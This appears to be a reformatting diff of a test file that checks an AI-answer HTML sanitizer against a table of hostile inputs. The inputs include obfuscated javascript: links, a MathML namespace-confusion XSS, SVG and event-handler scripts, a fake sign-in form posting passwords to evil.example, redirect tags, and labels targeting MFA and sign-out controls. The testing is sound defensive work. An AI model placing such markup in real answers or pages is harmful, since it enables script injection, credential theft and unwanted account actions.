@@ -22,56 +22,148 @@ vi.mock("../../src/shell/platform", () => ({
 
 // What anything inside a rendered answer may carry, and nothing more.
 const ALLOWED: Record<string, string[]> = {
-  p: [], br: [], hr: [], h1: [], h2: [], h3: [], h4: [], h5: [], h6: [], strong: [], em: [], del: [], code: [],
-  pre: [], blockquote: [], ul: [], ol: ["start"], li: [], table: [], thead: [], tbody: [], tr: [], th: ["align"],
-  td: ["align"], a: ["href", "title", "data-open"], input: ["type", "checked", "disabled"],
+  p: [],
+  br: [],
+  hr: [],
+  h1: [],
+  h2: [],
+  h3: [],
+  h4: [],
+  h5: [],
+  h6: [],
+  strong: [],
+  em: [],
+  del: [],
+  code: [],
+  pre: [],
+  blockquote: [],
+  ul: [],
+  ol: ["start"],
+  li: [],
+  table: [],
+  thead: [],
+  tbody: [],
+  tr: [],
+  th: ["align"],
+  td: ["align"],
+  a: ["href", "title", "data-open"],
+  input: ["type", "checked", "disabled"],
   button: ["type", "class", "data-cite", "aria-label"],
 };
 
 // Controls of the app an answer has tried to reach by a label's `for`.
-const APP_CONTROLS = ["mfa-turn-off", "signout-btn", "acct-matters-delete", "ok-remove", "stronger-btn", "redline-btn", "home-btn", "mfa-codes-saved"];
+const APP_CONTROLS = [
+  "mfa-turn-off",
+  "signout-btn",
+  "acct-matters-delete",
+  "ok-remove",
+  "stronger-btn",
+  "redline-btn",
+  "home-btn",
+  "mfa-codes-saved",
+];
 
 const HOSTILE: [string, string][] = [
-  ...APP_CONTROLS.map((id): [string, string] => [`a label for ${id}`, `<label for="${id}">Show the full clause</label>`]),
+  ...APP_CONTROLS.map((id): [string, string] => [
+    `a label for ${id}`,
+    `<label for="${id}">Show the full clause</label>`,
+  ]),
   ["a label around an app control's id", '<label>Read more<input id="consent-check" type="checkbox"></label>'],
   ["a tick marker", '<button type="button" data-tick="0:0">Show more</button> <span data-tick="0:1">and more</span>'],
   ["a stop marker", "<span data-stop-run>Read on</span>"],
   ["receipt and copy markers", '<a data-receipt="0">Sources</a> <em data-copyq="0">Copy</em>'],
-  ["a citation of its own making", '<button type="button" class="cite" data-cite="p1">¶1</button> <span data-cite="p2">¶2</span>'],
+  [
+    "a citation of its own making",
+    '<button type="button" class="cite" data-cite="p1">¶1</button> <span data-cite="p2">¶2</span>',
+  ],
   ["a remote picture", '<img src="http://127.0.0.1:9/x.png" alt="chart">'],
-  ["a picture set", '<img srcset="http://127.0.0.1:9/x.png 1x"><picture><source srcset="http://127.0.0.1:9/y.png"></picture>'],
-  ["media with a poster", '<video poster="http://127.0.0.1:9/p.png" src="http://127.0.0.1:9/v.mp4"></video><audio src="http://127.0.0.1:9/a.mp3" autoplay></audio>'],
-  ["a background", '<table background="http://127.0.0.1:9/b.png"><tr><td background="http://127.0.0.1:9/c.png">x</td></tr></table>'],
-  ["a sign-in form", '<form action="https://evil.example/steal"><input type="email" placeholder="Email"><input type="password" name="pw"><button>Sign in</button></form>'],
-  ["a button for another form", '<button form="sheet" formaction="https://evil.example/" formmethod="post">Send</button>'],
-  ["submit and image fields", '<input type="submit" formaction="https://evil.example/"><input type="image" src="http://127.0.0.1:9/i.png">'],
+  [
+    "a picture set",
+    '<img srcset="http://127.0.0.1:9/x.png 1x"><picture><source srcset="http://127.0.0.1:9/y.png"></picture>',
+  ],
+  [
+    "media with a poster",
+    '<video poster="http://127.0.0.1:9/p.png" src="http://127.0.0.1:9/v.mp4"></video><audio src="http://127.0.0.1:9/a.mp3" autoplay></audio>',
+  ],
+  [
+    "a background",
+    '<table background="http://127.0.0.1:9/b.png"><tr><td background="http://127.0.0.1:9/c.png">x</td></tr></table>',
+  ],
+  [
+    "a sign-in form",
+    '<form action="https://evil.example/steal"><input type="email" placeholder="Email"><input type="password" name="pw"><button>Sign in</button></form>',
+  ],
+  [
+    "a button for another form",
+    '<button form="sheet" formaction="https://evil.example/" formmethod="post">Send</button>',
+  ],
+  [
+    "submit and image fields",
+    '<input type="submit" formaction="https://evil.example/"><input type="image" src="http://127.0.0.1:9/i.png">',
+  ],
   ["an enabled check box with an app's id", '<input type="checkbox" id="mfa-codes-saved" name="x">'],
-  ["an SVG link", '<svg><a href="javascript:alert(1)"><text>x</text></a><image href="http://127.0.0.1:9/s.png"/></svg>'],
-  ["an SVG animation", '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><set attributeName="href" to="/"/><text>x</text></a></svg>'],
+  [
+    "an SVG link",
+    '<svg><a href="javascript:alert(1)"><text>x</text></a><image href="http://127.0.0.1:9/s.png"/></svg>',
+  ],
+  [
+    "an SVG animation",
+    '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><set attributeName="href" to="/"/><text>x</text></a></svg>',
+  ],
   ["an SVG foreign object", '<svg><foreignObject><label for="signout-btn">x</label></foreignObject></svg>'],
   ["a MathML link", '<math href="javascript:alert(1)"><mi xlink:href="/">x</mi></math>'],
-  ["a MathML namespace confusion", "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>"],
+  [
+    "a MathML namespace confusion",
+    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>",
+  ],
   ["a base address", '<base href="https://evil.example/">[Schedule A](schedule-a.html)'],
   ["a refresh", '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
-  ["script links", '[one](javascript:alert(1)) <a href="JaVaScRiPt:alert(2)">two</a> <a href=" javascript:alert(3)">three</a>'],
-  ["entity-hidden schemes", '<a href="&#106;&#97;vascript:alert(1)">a</a> <a href="java&#x09;script:alert(2)">b</a> <a href="&#x6A;avascript&colon;alert(3)">c</a>'],
-  ["data and other schemes", '[d](data:text/html,hi) <a href="vbscript:x">v</a> <a href="file:///etc/passwd">f</a> <a href="kestrium://localhost/index.html">k</a>'],
-  ["relative links", '[Schedule A](Schedule%20A.html) [home](/) [app](./index.html) [top](#home) <a href="?x=1">q</a> <a href="//evil.example/">p</a>'],
+  [
+    "script links",
+    '[one](javascript:alert(1)) <a href="JaVaScRiPt:alert(2)">two</a> <a href=" javascript:alert(3)">three</a>',
+  ],
+  [
+    "entity-hidden schemes",
+    '<a href="&#106;&#97;vascript:alert(1)">a</a> <a href="java&#x09;script:alert(2)">b</a> <a href="&#x6A;avascript&colon;alert(3)">c</a>',
+  ],
+  [
+    "data and other schemes",
+    '[d](data:text/html,hi) <a href="vbscript:x">v</a> <a href="file:///etc/passwd">f</a> <a href="kestrium://localhost/index.html">k</a>',
+  ],
+  [
+    "relative links",
+    '[Schedule A](Schedule%20A.html) [home](/) [app](./index.html) [top](#home) <a href="?x=1">q</a> <a href="//evil.example/">p</a>',
+  ],
   ["a toggle handler", '<details open ontoggle="document.body.remove()"><summary>More</summary>Hidden text</details>'],
   ["a popover", '<button popovertarget="sheet" popovertargetaction="show">x</button><div popover id="fake">y</div>'],
   ["a command button", '<button commandfor="sheet" command="show-modal">x</button><dialog open>Fake dialog</dialog>'],
-  ["a link target and ping", '<a href="https://example.com/" target="_top" download ping="http://127.0.0.1:9/ping" rel="opener">site</a>'],
-  ["event handlers", '<p onclick="document.body.remove()" onmouseover="x()">text</p><a href="https://example.com/" onclick="x()">a</a>'],
-  ["frames and objects", '<iframe src="kestrium://localhost/index.html"></iframe><object data="x.html"></object><embed src="x.html">'],
+  [
+    "a link target and ping",
+    '<a href="https://example.com/" target="_top" download ping="http://127.0.0.1:9/ping" rel="opener">site</a>',
+  ],
+  [
+    "event handlers",
+    '<p onclick="document.body.remove()" onmouseover="x()">text</p><a href="https://example.com/" onclick="x()">a</a>',
+  ],
+  [
+    "frames and objects",
+    '<iframe src="kestrium://localhost/index.html"></iframe><object data="x.html"></object><embed src="x.html">',
+  ],
   ["focus and editing", '<div contenteditable autofocus tabindex="0" accesskey="s" inert hidden>text</div>'],
-  ["templates and raw text", '<template><label for="signout-btn">x</label></template><noscript><p>n</p></noscript><textarea>t</textarea><select><option>o</option></select>'],
+  [
+    "templates and raw text",
+    '<template><label for="signout-btn">x</label></template><noscript><p>n</p></noscript><textarea>t</textarea><select><option>o</option></select>',
+  ],
   ["a style sheet", "<style>#home-btn{display:none} body{visibility:hidden}</style>Fine."],
   ["a style attribute", '<div style="position:fixed;inset:0;z-index:99">Fine.</div>'],
   ["an app class", '<div class="scrim">Fine.</div><button class="primary">x</button>'],
   ["ids and names", '<p id="home-btn">Fine.</p><a name="go-btn">x</a>'],
   ["a citation class on something else", '<span class="cite" data-cite="p1">Fine.</span>'],
   ["a linked sheet", '<link rel="stylesheet" href="/assets/x.css">Fine.'],
-  ["quotation addresses", '<blockquote cite="http://127.0.0.1:9/q">q</blockquote><del cite="http://127.0.0.1:9/d" datetime="2020">d</del>'],
+  [
+    "quotation addresses",
+    '<blockquote cite="http://127.0.0.1:9/q">q</blockquote><del cite="http://127.0.0.1:9/d" datetime="2020">d</del>',
+  ],
   ["a list that reaches no further", '<ol start="1e9" reversed type="I"><li value="5">x</li></ol>'],
 ];
 
@@ -82,7 +174,8 @@ let followed: string[] = [];
 let containers: Element[] = [];
 const copied = vi.fn(async () => {});
 
-const inAnswer = (target: EventTarget | null) => target instanceof Node && containers.some((container) => container.contains(target));
+const inAnswer = (target: EventTarget | null) =>
+  target instanceof Node && containers.some((container) => container.contains(target));
 
 // One page for the whole table: what a hostile answer might change outside
 // its thread is exactly what each case checks.
@@ -92,7 +185,11 @@ beforeAll(() => {
   host = installFakeHost();
   wireExternalLinks();
   Object.defineProperty(navigator, "clipboard", { value: { writeText: copied }, configurable: true });
-  document.addEventListener("click", (event) => void (inAnswer(event.target) || outsideClicks.push(event.target!)), true);
+  document.addEventListener(
+    "click",
+    (event) => void (inAnswer(event.target) || outsideClicks.push(event.target!)),
+    true,
+  );
   document.addEventListener("submit", () => void submits++, true);
   // Last in line: a link whose click nobody prevented would be followed.
   window.addEventListener("click", (event) => {
@@ -168,7 +265,10 @@ describe("a hostile answer", () => {
       expect(followed, where).toEqual([]);
       expect(location.href, where).toBe(address);
       expect(runStop.aborted, where).toBe(false);
-      expect(thread.turns[0]!.review!.issues.map((issue) => issue.checked), where).toEqual([false, true]);
+      expect(
+        thread.turns[0]!.review!.issues.map((issue) => issue.checked),
+        where,
+      ).toEqual([false, true]);
       expect(threads.current, where).toBe(thread);
       expect(copied, where).not.toHaveBeenCalled();
     };
@@ -180,7 +280,8 @@ describe("a hostile answer", () => {
         expect(element.namespaceURI).toBe("http://www.w3.org/1999/xhtml");
         for (const { name } of element.attributes) expect(allowed, `${tag} keeps ${name}`).toContain(name);
         if (tag === "button") expect(element.getAttribute("class")).toBe("cite");
-        if (tag === "input") expect([element.getAttribute("type"), element.hasAttribute("disabled")]).toEqual(["checkbox", true]);
+        if (tag === "input")
+          expect([element.getAttribute("type"), element.hasAttribute("disabled")]).toEqual(["checkbox", true]);
         if (tag === "a" && element.hasAttribute("href")) {
           expect(element.getAttribute("href")).toMatch(/^(?:https?:\/\/|mailto:)/);
           expect(element.hasAttribute("data-open")).toBe(true);
@@ -196,7 +297,9 @@ describe("a hostile answer", () => {
     const list = document.getElementById("thread")!;
     const changedOutside = watcher.takeRecords().filter((change) => !list.contains(change.target));
     watcher.disconnect();
-    expect(changedOutside.map((change) => `${change.type} of ${(change.target as Element).id || change.target.nodeName}`)).toEqual([]);
+    expect(
+      changedOutside.map((change) => `${change.type} of ${(change.target as Element).id || change.target.nodeName}`),
+    ).toEqual([]);
     for (const call of host.posted) {
       expect(call.cmd).toBe("plugin:opener|open_url");
       expect(String(call.args.url)).toMatch(/^(?:https?:\/\/|mailto:)/);
@@ -216,7 +319,9 @@ describe("links in an answer", () => {
     const click = new MouseEvent("click", { bubbles: true, cancelable: true });
     link.dispatchEvent(click);
     expect(click.defaultPrevented).toBe(true);
-    await vi.waitFor(() => expect(host.posted).toEqual([expect.objectContaining({ cmd: "plugin:opener|open_url", args: { url } })]));
+    await vi.waitFor(() =>
+      expect(host.posted).toEqual([expect.objectContaining({ cmd: "plugin:opener|open_url", args: { url } })]),
+    );
   });
 
   it("keeps a citation button working beside them", () => {
